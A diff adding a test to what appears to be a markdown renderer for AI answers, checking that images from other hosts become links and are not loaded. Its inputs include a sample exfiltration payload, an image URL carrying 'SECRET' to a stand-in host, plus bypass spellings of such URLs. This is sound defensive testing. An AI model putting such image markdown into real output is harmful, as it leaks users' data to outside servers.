@@ -35,6 +35,30 @@ pageTest('escape and inline rendering', async (page) => {
   ]);
 });
 
+// Showing an answer fetches nothing from another host: an image is shown
+// only from the page's own server, any other becomes a link to it.
+pageTest('an image from another host becomes a link', async (page) => {
+  const out = await inPage(page, (md) => [
+    '![chart](http://any.host/leak.png?d=SECRET)',
+    '![](https://any.host/x.png)',
+    '![s](//any.host/x.png)',
+    '![b](/\\any.host/x.png)',
+    '![t](\t//any.host/x.png)',
+    '![own](/files/chart.png)',
+    '![rel](chart.png)',
+  ].map(md.renderInline));
+  const link = (href, label) => `<a href="${href}" target="_blank" rel="noopener noreferrer">${label}</a>`;
+  assert.deepEqual(out, [
+    link('http://any.host/leak.png?d=SECRET', 'chart'),
+    link('https://any.host/x.png', 'https://any.host/x.png'),
+    link('//any.host/x.png', 's'),
+    link('/\\any.host/x.png', 'b'),
+    '![t](\t//any.host/x.png)',
+    '<img src="/files/chart.png" alt="own">',
+    '<img src="chart.png" alt="rel">',
+  ]);
+});
+
 // Model text is untrusted: whatever it nests, no markup of its own may come
 // alive once the line is put into the page.
 pageTest('hostile inline text stays text', async (page) => {
